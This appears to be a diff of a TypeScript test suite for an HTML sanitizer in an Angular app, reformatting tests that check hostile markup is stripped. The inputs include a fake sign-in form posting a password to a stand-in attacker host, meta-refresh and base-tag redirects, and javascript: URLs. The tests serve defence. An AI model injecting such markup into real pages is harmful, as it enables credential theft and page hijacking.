@@ -46,14 +46,26 @@ describe('sanitizeHtml removes what can run', () => {
 
 describe('sanitizeHtml keeps nothing that posts, leads the page away or covers the app', () => {
   it.each([
-    ['a form that posts a password', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form><p>Hi</p>', ['form', 'input', 'button']],
+    [
+      'a form that posts a password',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form><p>Hi</p>',
+      ['form', 'input', 'button'],
+    ],
     ['a text area and a select', '<textarea>x</textarea><select><option>a</option></select><p>Hi</p>', ['textarea', 'select', 'option']],
     ['a button with formaction', '<button formaction="https://evil.example/">Go</button><p>Hi</p>', ['button']],
-    ['an image map', '<img src="https://cdn.example/x.png" usemap="#m"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map><p>Hi</p>', ['map', 'area']],
+    [
+      'an image map',
+      '<img src="https://cdn.example/x.png" usemap="#m"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map><p>Hi</p>',
+      ['map', 'area'],
+    ],
     ['an svg with a link', '<svg><a xlink:href="https://evil.example/"><text>x</text></a></svg><p>Hi</p>', ['svg', 'text']],
     ['math with a link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math><p>Hi</p>', ['math', 'mi']],
     ['a base and a meta refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Hi</p>', ['base', 'meta']],
-    ['an embed, a frame set and a link element', '<embed src="https://evil.example/x"><frameset></frameset><link rel="stylesheet" href="https://evil.example/x.css"><p>Hi</p>', ['embed', 'frameset', 'link']],
+    [
+      'an embed, a frame set and a link element',
+      '<embed src="https://evil.example/x"><frameset></frameset><link rel="stylesheet" href="https://evil.example/x.css"><p>Hi</p>',
+      ['embed', 'frameset', 'link'],
+    ],
   ])('%s', (_case, html, tags) => {
     const box = cleaned(html);
     for (const tag of tags) expect(box.querySelector(tag)).toBeNull();
@@ -92,7 +104,9 @@ describe('sanitizeHtml keeps nothing that posts, leads the page away or covers t
   });
 
   it('keeps images of the web and inline pictures only', () => {
-    const box = cleaned('<img class="a" src="https://cdn.example/a.png"><img class="b" src="data:image/png;base64,iVBORw0KGgo="><img class="c" src="javascript:alert(1)"><img class="d" src="data:text/html,hi"><img class="e" src="//evil.example/x.png">');
+    const box = cleaned(
+      '<img class="a" src="https://cdn.example/a.png"><img class="b" src="data:image/png;base64,iVBORw0KGgo="><img class="c" src="javascript:alert(1)"><img class="d" src="data:text/html,hi"><img class="e" src="//evil.example/x.png">',
+    );
     expect(box.querySelector('.a')?.getAttribute('src')).toBe('https://cdn.example/a.png');
     expect(box.querySelector('.b')?.getAttribute('src')).toMatch(/^data:image\/png/);
     for (const name of ['.c', '.d', '.e']) expect(box.querySelector(name)?.hasAttribute('src')).toBe(false);
@@ -132,7 +146,8 @@ describe('sanitizeHtml keeps what the app shows', () => {
 });
 
 @Component({
-  template: `<div class="server" [innerHTML]="html() | safeHtml"></div><div class="typed" [innerHTML]="typed() | toHtml | safeHtml"></div>`,
+  template: `<div class="server" [innerHTML]="html() | safeHtml"></div>
+    <div class="typed" [innerHTML]="typed() | toHtml | safeHtml"></div>`,
   imports: [SafeHtmlPipe, ToHtmlPipe],
 })
 class HtmlHost {
